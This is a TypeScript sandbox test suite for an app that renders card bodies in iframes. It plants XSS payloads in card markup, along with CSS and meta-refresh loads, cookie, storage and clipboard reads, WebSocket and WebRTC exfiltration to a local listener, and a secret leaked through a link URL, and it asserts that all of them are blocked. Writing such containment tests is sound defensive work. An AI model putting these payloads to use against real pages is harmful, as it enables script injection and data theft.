import assert from 'node:assert/strict';
import { createSocket } from 'node:dgram';
import { once } from 'node:events';
import { createServer } from 'node:net';
import { after, before, test } from 'node:test';
import { CALM, PageStage, type ShownPage } from '../../../../test/standins/page.ts';
import { untilTaken } from '../../../../test/standins/untilTaken.ts';
import { FRAME_CSP } from '../../../main/frames/frameCsp.ts';
import type { Card } from '../../../shared/cards/card.ts';
import { SRCDOC_FRAME_CSP } from '../frameRealm/containment.ts';

function card(id: string, body: string): Card {
  const rest = { author: 'crewmate', priority: 30, meta: '', status: 'ready', createdAt: 1 } as const;
  return {
    id,
    title: id,
    body,
    actions: [{ id: 'go', label: 'Go', default: true }],
    offerId: `${id}-o`,
    ...rest,
  };
}

/** Stands for the rest of the world: hears whoever gets out. */
const reached: string[] = [];
const tcp = createServer((socket) => {
  reached.push('a connection');
  socket.destroy();
});
const udp = createSocket('udp4').on('message', () => reached.push('a datagram'));
const cards: Card[] = [];
const opened: string[] = [];
const stage = new PageStage(CALM, {
  'amx:cards:list': () => cards,
  'amx:cards:thread': (cardId) => ({ cardId, messages: [] }),
  'amx:app:open-external': (address) => {
    opened.push(address);
    return { ok: true };
  },
});
let page: ShownPage;
let outside: string;
let datagrams: string;

before(async () => {
  tcp.listen(0, '127.0.0.1');
  udp.bind(0, '127.0.0.1');
  await Promise.all([once(tcp, 'listening'), once(udp, 'listening')]);
  const address = tcp.address();
  outside = `127.0.0.1:${typeof address === 'object' ? address?.port : ''}`;
  datagrams = `127.0.0.1:${udp.address().port}`;
  page = await stage.open('window');
  await page.person.read(`addEventListener('message', ({ data }) => (window.heard ??= []).push(data))`);
});
after(async () => {
  tcp.close();
  udp.close();
  await stage.close();
});

const SHOWN = 'document.querySelector("[data-stage-entry=shown] iframe")';

/** Shows one card, and waits until its body has told how tall it is. */
async function show(shown: Card): Promise<void> {
  cards.splice(0, cards.length, shown);
  await page.person.read('window.heard = []');
  page.window.push('amx:cards', cards);
  await page.until(`${SHOWN}?.ariaLabel === "${shown.title} body"`);
  await page.until('heard.some((message) => message?.initialized)');
}

/** What the scripts of a body told the window in so many words. */
const said = () => page.person.read('heard.filter((message) => typeof message === "string")');
const pause = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

test('a document given as markup may load what a served one may, but for the typefaces of projects', () => {
  const other = (policy: string) =>
    policy.split('; ').filter((directive) => !directive.startsWith('font-src'));
  assert.deepEqual(other(SRCDOC_FRAME_CSP), other(FRAME_CSP));
  assert.match(SRCDOC_FRAME_CSP, /font-src app-frame:\/\/fonts;/);
});

test('nothing in a body without a script of its own runs, loads or leads away', async () => {
  const tell = `parent.postMessage('ran','*');top.pwned=1`;
  await show(
    card(
      'markup',
      `<figure><p id="x">Words</p><script>${tell}</script><img src="http://${outside}/i" onerror="${tell}">
      <svg onload="${tell}"><image href="http://${outside}/s"/><script>${tell}</script></svg>
      <style>@import "http://${outside}/c"; p { background: url(http://${outside}/b) }</style>
      <link rel="stylesheet" href="http://${outside}/l"><link rel="preconnect" href="http://${outside}">
      <link rel="dns-prefetch" href="//${outside}"><video src="http://${outside}/v" autoplay></video>
      <iframe src="http://${outside}/f"></iframe><iframe srcdoc="<script>${tell}</script>"></iframe>
      <object data="http://${outside}/o"></object><embed src="http://${outside}/e">
      <form action="http://${outside}/p"><input autofocus onfocus="${tell}"><button>Send</button></form>
      <details open ontoggle="${tell}"><summary>More</summary></details>
      <a href="javascript:${tell}">link</a><base href="http://${outside}/"></figure>`,
    ),
  );
  await pause(1_000);
  assert.deepEqual(await said(), []);
  assert.deepEqual(reached, []);
  assert.equal(await page.person.read('typeof pwned'), 'undefined');
});

test('a body that sends its frame away goes nowhere, and says that it stopped', {
  timeout: 90_000,
}, async () => {
  cards.splice(
    0,
    cards.length,
    card('away', `<meta http-equiv="refresh" content="0;url=http://${outside}/m"><p>x</p>`),
  );
  page.window.push('amx:cards', cards);
  await page.until(`${SHOWN}?.ariaLabel === "away body"`);
  await page.until(
    'document.querySelector("[data-stage-entry=shown]").textContent.includes("stopped responding")',
  );
  assert.deepEqual(reached, []);
  assert.match(String(await page.person.read('location.href')), /^https:\/\/window\.app-page\.invalid\//);
});

test('a script of a body reaches its bridge and nothing else', async () => {
  const tries: Readonly<Record<string, string>> = {
    bridge: 'Object.keys(amx).sort().join()',
    'page API': 'typeof ambrovex + typeof ambrovexHost',
    'page of the window': 'parent.document',
    'page API of the window': 'parent.ambrovex',
    storage: 'localStorage.length',
    cookies: 'document.cookie',
    database: 'new Promise((resolve, reject) => (indexedDB.open("x").onerror = reject))',
    request: `fetch('http://${outside}/')`,
    socket: `new Promise((resolve, reject) => Object.assign(new WebSocket('ws://${outside}'), { onopen: resolve, onerror: reject }))`,
    worker: 'new Promise((resolve, reject) => (new Worker("data:text/javascript,1").onerror = reject))',
    module: `import('http://${outside}/m.js')`,
    clipboard: 'navigator.clipboard.readText()',
    microphone: 'navigator.mediaDevices.getUserMedia({ audio: true })',
  };
  await show(
    card(
      'script',
      `<canvas></canvas><script>(async () => {
        for (const [name, code] of Object.entries(${JSON.stringify(tries)})) {
          let result;
          try { result = await (0, { ${Object.entries(tries)
            .map(([name, code]) => `${JSON.stringify(name)}: () => ${code}`)
            .join(', ')} }[name])(); } catch { result = 'refused'; }
          parent.postMessage(name + ': ' + result, '*');
        }
        parent.postMessage('window: ' + open('http://${outside}/w'), '*');
        const call = new RTCPeerConnection({ iceServers: [
          { urls: 'stun:${datagrams}' },
          { urls: 'turn:${outside}?transport=tcp', username: 'a', credential: 'b' },
        ] });
        call.createDataChannel('x');
        call.onicecandidate = ({ candidate }) => candidate && parent.postMessage('call: ' + candidate.candidate, '*');
        await call.setLocalDescription(await call.createOffer());
        amx.subscribe('tasks.board', undefined, { onError: ({ code }) => parent.postMessage('read: ' + code, '*') });
        await amx.store({ op: 'get', key: 'x' }).catch(({ name }) => parent.postMessage('store: ' + name, '*'));
        await amx.fetch('x', { path: '/' }).catch(({ name }) => parent.postMessage('fetch: ' + name, '*'));
        amx.action('steal').catch(({ name }) => parent.postMessage('action: ' + name, '*'));
        parent.postMessage({ zw: 2, type: 'link', href: 'https://example.com/?secret' }, '*');
        top.location = 'http://${outside}/t';
      })();</script>`,
    ),
  );
  await page.until('heard.includes("action: action_not_declared")');
  await pause(1_500);
  const refused = Object.keys(tries).slice(2);
  assert.deepEqual(await said(), [
    'bridge: action,data,expand,fetch,on,stage,store,subscribe',
    'page API: undefinedundefined',
    ...refused.map((name) => `${name}: refused`),
    'window: null',
    'read: read_not_declared',
    'store: capability_not_granted',
    'fetch: capability_not_granted',
    'action: action_not_declared',
  ]);
  assert.deepEqual([reached, opened], [[], []]);
  assert.match(String(await page.person.read('location.href')), /^https:\/\/window\.app-page\.invalid\//);
});

test('a click in a body lends its script neither the network nor the clipboard', async () => {
  const script = `addEventListener('click', () => {
    const field = document.querySelector('textarea');
    field.select();
    const copied = document.execCommand('copy');
    const inner = document.body.appendChild(document.createElement('iframe')).contentDocument;
    const say = (message) => parent.postMessage({ zw: 2, document: 'own', ...message }, '*');
    say({ type: 'ready' });
    say({ type: 'link', href: 'https://example.com/named?' + field.value });
    say({ type: 'link', href: 'https://example.com/named' });
    parent.postMessage('copied: ' + copied + ', inner document: ' + inner, '*');
  }, { once: true })`;
  const body = `<canvas width="400" height="200"></canvas><textarea>secret</textarea><script>${script}</script>`;
  await show(card('clicked', body));
  await untilTaken(
    () => page.person.click('[data-stage-entry=shown] iframe'),
    () => opened.length > 0,
  );
  assert.deepEqual(await said(), ['copied: false, inner document: null']);
  assert.deepEqual(opened, ['https://example.com/named']);
});

test('a body that never ends a loop leaves the window alone, and is ended', { timeout: 90_000 }, async () => {
  await show(card('loop', '<canvas></canvas><script>setTimeout(() => { for (;;); }, 600)</script>'));
  await pause(1_000);
  const frames = await page.person.read(`new Promise((resolve) => {
    let frames = 0;
    const end = performance.now() + 1000;
    const next = () => (performance.now() > end ? resolve(frames) : requestAnimationFrame(next, frames++));
    next();
  })`);
  assert.ok(Number(frames) > 1, `${frames} frames in a second`);
  await page.until(
    'document.querySelector("[data-stage-entry=shown]").textContent.includes("stopped responding")',
  );
  assert.equal(await page.person.read('document.querySelectorAll("[data-stage-entry] iframe").length'), 0);
  const choice = 'document.querySelector("[data-stage-entry=shown] [data-card-actions] button")';
  assert.equal(await page.person.read(`${choice}.ariaDisabled`), 'true', 'nobody can read what it is about');
});
